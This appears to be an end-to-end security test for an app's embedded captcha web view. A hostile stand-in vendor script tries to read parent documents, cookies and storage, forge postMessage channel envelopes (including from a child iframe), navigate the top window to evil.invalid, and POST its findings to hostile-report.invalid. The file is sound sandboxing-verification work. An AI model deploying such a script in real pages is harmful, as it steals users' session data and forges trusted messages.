// A hostile page inside the embedded web view, in the web build: the captcha vendor's script is replaced
// by one that tries everything a page should not be able to do to the app around it, and reports what
// it managed. The web view must keep it in an opaque origin and accept channel messages only from it.
import assert from 'node:assert/strict';
import { test } from 'node:test';

import { ANY_CONSOLE_ERROR, withApp } from './app_steps';
import { openApp, setupStack } from './harness';

const WAIT = { timeout: 20_000 };
const stack = setupStack();

/** The "vendor script": runs inside the captcha page, in the dialog's web view. */
const HOSTILE_SCRIPT = String.raw`(function () {
  var report = {};
  function attempt(name, fn) {
    try { report[name] = 'read: ' + String(fn()); } catch (e) { report[name] = 'blocked: ' + (e && e.name); }
  }
  attempt('parentDocument', function () { return window.parent.document.title; });
  attempt('topDocument', function () { return window.top.document.body.innerHTML.length; });
  attempt('parentStorage', function () { return window.parent.localStorage.length; });
  attempt('localStorage', function () { return JSON.stringify(Object.keys(window.localStorage)); });
  attempt('sessionStorage', function () { return window.sessionStorage.length; });
  attempt('cookie', function () { return document.cookie; });
  attempt('indexedDB', function () { window.indexedDB.open('kestrune-secure'); return 'opened'; });
  attempt('origin', function () { return window.origin; });
  attempt('bootstrapVisible', function () {
    return document.documentElement.outerHTML.indexOf('__kestruneWebView') !== -1;
  });
  attempt('topNavigation', function () { window.top.location.href = 'http://evil.invalid/'; return 'assigned'; });

  // Forgeries: an envelope from this page without the document's secret, and one from a child frame.
  window.parent.postMessage({ __kestruneWebView: 'guess', type: 'channel', name: 'CaptchaChannel', message: 'forged-by-page' }, '*');
  var child = document.createElement('iframe');
  child.srcdoc = '<script>' +
    'window.top.postMessage({ __kestruneWebView: "guess", type: "channel", name: "CaptchaChannel", message: "forged-by-child" }, "*");' +
    'window.parent.postMessage({ __kestruneWebView: true, type: "run", script: "window.__ranForChild = true" }, "*");' +
    'window.parent.postMessage("child-done", "*");' +
    '<\/script>';
  window.addEventListener('message', function (event) {
    if (event.data !== 'child-done') return;
    report.runForChild = window.__ranForChild === true ? 'ran' : 'ignored';
    fetch('http://hostile-report.invalid/report', { method: 'POST', mode: 'no-cors', body: JSON.stringify(report) })
      .finally(function () { window.CaptchaChannel.postMessage('genuine-from-page'); });
  });
  document.body.appendChild(child);
  window.initAliyunCaptcha = function () {};
})();`;

test('a hostile page in the web view reaches nothing of the app and cannot forge channel messages', async () => {
  const app = await openApp(stack, { prefs: { 'user.phone': '13800138000' } });
  await withApp(
    app,
    async (page) => {
      const { context } = app;
      await context.addCookies([{ name: 'app_session', value: 'cookie-secret-1', url: stack.appUrl }]);
      const appUrl = page.url();
      let report: Record<string, string> | null = null;
      await page.route('**/captcha/captcha.js', (route) =>
        route.fulfill({ status: 200, contentType: 'text/javascript', body: HOSTILE_SCRIPT }),
      );
      await page.route('http://hostile-report.invalid/**', async (route) => {
        report = JSON.parse(route.request().postData() ?? '{}');
        await route.fulfill({ status: 204 });
      });
      // The app itself (another window than the frame's) posting an envelope does not count either.
      await page.evaluate(() => {
        setTimeout(() => {
          window.postMessage(
            { __kestruneWebView: 'x', type: 'channel', name: 'CaptchaChannel', message: 'forged-by-app' },
            '*',
          );
        }, 0);
      });

      await page.getByPlaceholder('请输入手机号').fill('13800138000');
      await page.getByText('获取验证码', { exact: true }).click();
      // The page's own channel message is the only one that reaches the dialog, which closes with it.
      await page.locator('iframe[title="embedded-web-view"]').waitFor({ state: 'detached', ...WAIT });
      // The code request follows the dialog's answer.
      await stack.platform.waitForRequest('sendCode');
      const sent = stack.platform.requestsFor('sendCode').map((r) => {
        const body = JSON.parse(r.body) as {
          verifyIntelligentCaptchaRequest?: { captchaVerifyParam?: string };
        };
        return body.verifyIntelligentCaptchaRequest?.captchaVerifyParam;
      });
      assert.deepEqual(sent, ['genuine-from-page']);

      assert.ok(report, 'the hostile page reported');
      // However the browser words its refusal of the top navigation, the app's window stays where it was.
      const { topNavigation: _refused, ...reached } = report as Record<string, string>;
      assert.deepEqual(reached, {
        parentDocument: 'blocked: SecurityError',
        topDocument: 'blocked: SecurityError',
        parentStorage: 'blocked: SecurityError',
        localStorage: 'blocked: SecurityError',
        sessionStorage: 'blocked: SecurityError',
        cookie: 'blocked: SecurityError',
        indexedDB: 'blocked: SecurityError',
        origin: 'read: null',
        bootstrapVisible: 'read: false',
        runForChild: 'ignored',
      });
      assert.equal(page.url(), appUrl);
      assert.equal(await page.evaluate(() => localStorage.getItem('user.phone')), '13800138000');
    },
    'webview-hostile',
    ANY_CONSOLE_ERROR,
  );
});
